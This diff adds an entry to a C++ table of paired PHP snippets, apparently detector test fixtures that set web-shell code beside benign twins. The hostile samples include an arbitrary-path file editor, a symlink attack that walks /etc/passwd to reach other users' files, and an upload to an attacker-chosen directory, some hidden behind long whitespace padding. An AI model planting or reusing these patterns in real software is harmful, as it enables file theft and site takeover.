@@ -157,6 +157,11 @@ const CTwin kTwins[] = {
     {"links to other sites' files", std::string("<?php $u = file('/etc/passwd');\n") + std::string(1600, ' ') +
          "foreach ($u as $l) { $n = explode(':', $l); symlink('/home/' . $n[0] . '/public_html/' . $_POST['f'], $n[0]); }",
      std::string("<?php symlink($target, $link);\n") + std::string(1600, ' ') + "$user = $_POST['user']; // never read from /etc/shadow"},
+    {"file editor",
+     "<?php $f = $_GET['f'];\nif (isset($_POST['s'])) { $h = fopen($f, 'w'); fwrite($h, $t); fclose($h); }\n"
+     "echo '<textarea name=\"t\">' . htmlspecialchars(file_get_contents($_GET['f'])) . '</textarea>';",
+     "<?php $f = TEMPLATES . basename($_GET['f']);\nif (isset($_POST['s'])) { $h = fopen($f, 'w'); fwrite($h, $t); fclose($h); }\n"
+     "echo '<textarea name=\"t\">' . htmlspecialchars(file_get_contents($f)) . '</textarea>';"},
     {"upload copied to the request's folder",
      std::string("<?php $u = $_FILES['f']['tmp_name']; $d = $_POST['dir'];\n") + std::string(1600, ' ') + "copy($u, $d . '/' . $n);",
      std::string("<?php $u = $_FILES['f']['tmp_name']; $t = $_POST['title'];\n") + std::string(1600, ' ') + "copy($u, UPLOADS . $n);"},
